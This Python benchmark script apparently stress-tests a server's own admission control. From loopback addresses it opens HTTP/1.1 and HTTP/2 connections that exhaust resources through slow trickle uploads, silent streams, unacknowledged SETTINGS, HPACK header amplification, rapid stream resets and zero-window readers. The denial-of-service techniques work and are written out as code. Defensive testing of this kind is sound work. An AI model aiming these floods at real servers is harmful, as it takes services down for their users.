#!/usr/bin/env python3
"""Hostile clients of a server, from 16 loopback addresses (127.0.0.101 to 127.0.0.116),
for bench/server.sh. Without a token (strangers):

  silent-h2    per address 2 HTTP/2 connections with 3 PUT streams each that announce a
               4 MiB chunk and never send a byte; a PING every 5 s keeps them alive
  trickle-h1   per address 3 HTTP/1.1 PUTs of a 4 MiB chunk fed one byte every 5 s
  busy-h2      per address 64 HTTP/2 connections (1,024 in all) with one upload stream
               each that never ends: as many as the server admits
  no-ack-h2    per address 3 HTTP/2 connections that never acknowledge the server's
               SETTINGS, with 100 upload streams each that send what the default windows
               allow and never end
  headers-h2   per address 64 HTTP/2 connections whose streams never end, each with a
               header list of about 60 KB sent in a few hundred bytes (HPACK indexing)

With one device's TOKEN (of another account than the Mac's), asking for CHUNK:

  heads-h2     64 HTTP/2 connections (4 per address) that each keep 100 HEADs of the
               chunk in flight
  resets-h2    8 HTTP/2 connections (one per address) that open HEADs of the chunk and
               reset each at once
  silent-device-h2  silent-h2 with the token
  readers-h2   per address 2 HTTP/2 connections with 100 GETs of the chunk each and a
               receive window of 1 byte that never grows

Whatever the server closes is opened again at once, until SECONDS have passed or SIGTERM
comes; then it prints what it opened and what the server closed.
Usage: admission_attacks.py MODE PORT SECONDS [TOKEN CHUNK]
"""
import resource
import signal
import socket
import ssl
import sys
import time

mode, port, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
# Only the device's attacks present its token; silent-device-h2 is silent-h2 with it.
with_token = mode in ("heads-h2", "resets-h2", "readers-h2", "silent-device-h2")
token = sys.argv[4].encode() if len(sys.argv) > 4 and with_token else b""
mode = "silent-h2" if mode == "silent-device-h2" else mode
chunk = sys.argv[5].encode() if len(sys.argv) > 5 else b"x"
addresses = [f"127.0.0.{101 + i}" for i in range(16)]
per_address = {"silent-h2": 2, "trickle-h1": 3, "busy-h2": 64, "no-ack-h2": 3, "headers-h2": 64,
               "heads-h2": 4, "resets-h2": 1, "readers-h2": 2}[mode]
if mode == "resets-h2":
    addresses = addresses[:8]
beat = 5.0

soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))


def frame(kind, flags, stream, payload=b""):
    return len(payload).to_bytes(3, "big") + bytes([kind, flags]) + stream.to_bytes(4, "big") + payload


def integer(value, prefix, first):
    """An HPACK integer of a `prefix`-bit prefix, its first byte or-ed with `first`."""
    top = (1 << prefix) - 1
    if value < top:
        return bytes([first | value])
    out, value = bytearray([first | top]), value - top
    while value >= 128:
        out.append(value % 128 + 128)
        value //= 128
    return bytes(out) + bytes([value])


def literal(name, value, indexed=False):
    # HPACK literal with a new name, without indexing or (indexed) with incremental indexing.
    return (integer(0, 6, 0x40) if indexed else b"\x00") + integer(len(name), 7, 0) + name + \
        integer(len(value), 7, 0) + value


def request(method, path, extra=b""):
    block = (literal(b":method", method) + literal(b":scheme", b"https") + literal(b":authority", b"127.0.0.1") +
             literal(b":path", path) + extra)
    if token:
        block += literal(b"authorization", b"Bearer " + token)
    return block


UPLOAD = request(b"PUT", b"/v1/chunks/x", literal(b"content-length", b"4194304"))
H1_HEAD = b"PUT /v1/chunks/x HTTP/1.1\r\nHost: a\r\nContent-Length: 4194304\r\n\r\n"
PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
SETTINGS_ACK = frame(4, 1, 0)
PAD = b"x" * 4000  # one dynamic-table entry; each later reference is one byte
END_STREAM, END_HEADERS = 1, 4


class Connection:
    def __init__(self, address):
        self.address, self.sock, self.input, self.next_id, self.in_flight = address, None, b"", 1, 0

    def open_stream(self, block, end_stream):
        sid, self.next_id = self.next_id, self.next_id + 2
        return sid, frame(1, END_HEADERS | (END_STREAM if end_stream else 0), sid, block)

    def opening(self):
        if mode == "trickle-h1":
            return H1_HEAD + b"x"
        settings = frame(4, 0, 0, (4).to_bytes(2, "big") + (1).to_bytes(4, "big")) if mode == "readers-h2" \
            else frame(4, 0, 0)
        out = PREFACE + settings
        if mode == "silent-h2":
            for _ in range(3):
                out += self.open_stream(UPLOAD, False)[1]
        elif mode == "busy-h2":
            out += self.open_stream(UPLOAD, False)[1]
        elif mode == "no-ack-h2":
            window = 65535
            for _ in range(100):
                sid, head = self.open_stream(UPLOAD, False)
                out += head
                size = min(16384, window)
                if size > 0:
                    out += frame(0, 0, sid, b"\0" * size)
                    window -= size
        elif mode == "headers-h2":
            for i in range(4):
                refs = literal(b"x-pad", PAD, indexed=True) if i == 0 else b""
                refs += integer(62, 7, 0x80) * (14 if i == 0 else 15)
                out += self.open_stream(UPLOAD + refs, False)[1]
        elif mode == "readers-h2":
            for _ in range(100):
                out += self.open_stream(request(b"GET", b"/v1/chunks/" + chunk), True)[1]
        return out

    def refill(self):
        """heads-h2 keeps 100 HEADs in flight; resets-h2 opens and resets a batch."""
        out = b""
        if mode == "heads-h2":
            while self.in_flight < 100:
                out += self.open_stream(request(b"HEAD", b"/v1/chunks/" + chunk), True)[1]
                self.in_flight += 1
        elif mode == "resets-h2":
            for _ in range(50):
                sid, head = self.open_stream(request(b"HEAD", b"/v1/chunks/" + chunk), True)
                out += head + frame(3, 0, sid, (8).to_bytes(4, "big"))
        return out

    def connect(self):
        try:
            raw = socket.socket()
            raw.bind((self.address, 0))
            raw.settimeout(5)
            raw.connect(("127.0.0.1", port))
            self.sock = ctx.wrap_socket(raw)
            self.input, self.next_id, self.in_flight = b"", 1, 0
            self.sock.sendall(self.opening() + self.refill())
            self.sock.setblocking(False)
            return True
        except (OSError, ssl.SSLError):
            self.sock = None
            return False

    def take(self, data):
        """Counts the streams the server ended; acknowledges its SETTINGS but in no-ack-h2.
        False on a GOAWAY."""
        self.input += data
        reply = b""
        while len(self.input) >= 9:
            length = int.from_bytes(self.input[:3], "big")
            if len(self.input) < 9 + length:
                break
            kind, flags = self.input[3], self.input[4]
            self.input = self.input[9 + length:]
            if kind == 4 and not flags & 1 and mode != "no-ack-h2":
                reply += SETTINGS_ACK
            if kind == 7:
                return False
            if (kind in (0, 1) and flags & END_STREAM) or kind == 3:
                self.in_flight = max(0, self.in_flight - 1)
        if reply:
            self.send(reply)
        return True

    def alive(self):
        """Takes in what the server sent; False once it has closed the connection."""
        try:
            while True:
                data = self.sock.recv(65536)
                if not data:
                    return False
                if mode != "trickle-h1" and not self.take(data):
                    return False
        except (ssl.SSLWantReadError, BlockingIOError):
            return True
        except (OSError, ssl.SSLError):
            return False

    def send(self, data):
        try:
            self.sock.sendall(data)
            return True
        except (ssl.SSLWantWriteError, BlockingIOError):
            return True
        except (OSError, ssl.SSLError):
            return False

    def feed(self):
        return self.send(b"x" if mode == "trickle-h1" else frame(6, 0, 0, b"\0" * 8))


ctx = ssl.create_default_context()
ctx.check_hostname = False
ctx.verify_mode = ssl.CERT_NONE
ctx.set_alpn_protocols(["http/1.1"] if mode == "trickle-h1" else ["h2"])

end = time.time() + seconds
signal.signal(signal.SIGTERM, lambda *_: globals().update(end=0))
held = [Connection(address) for address in addresses for _ in range(per_address)]
opened = closed = 0
next_beat = 0.0
busy = mode in ("heads-h2", "resets-h2")
while time.time() < end:
    feeding = time.time() >= next_beat
    if feeding:
        next_beat = time.time() + beat
    for c in held:
        if c.sock is not None and c.alive() and (not feeding or c.feed()) and (not busy or c.send(c.refill())):
            continue
        if c.sock is not None:
            closed += 1
            c.sock.close()
        opened += c.connect()
    time.sleep(0.01 if busy else 0.2)
for c in held:
    if c.sock is not None:
        c.sock.close()
print(f"   attacker: {opened} connections opened, {closed} closed by the server")
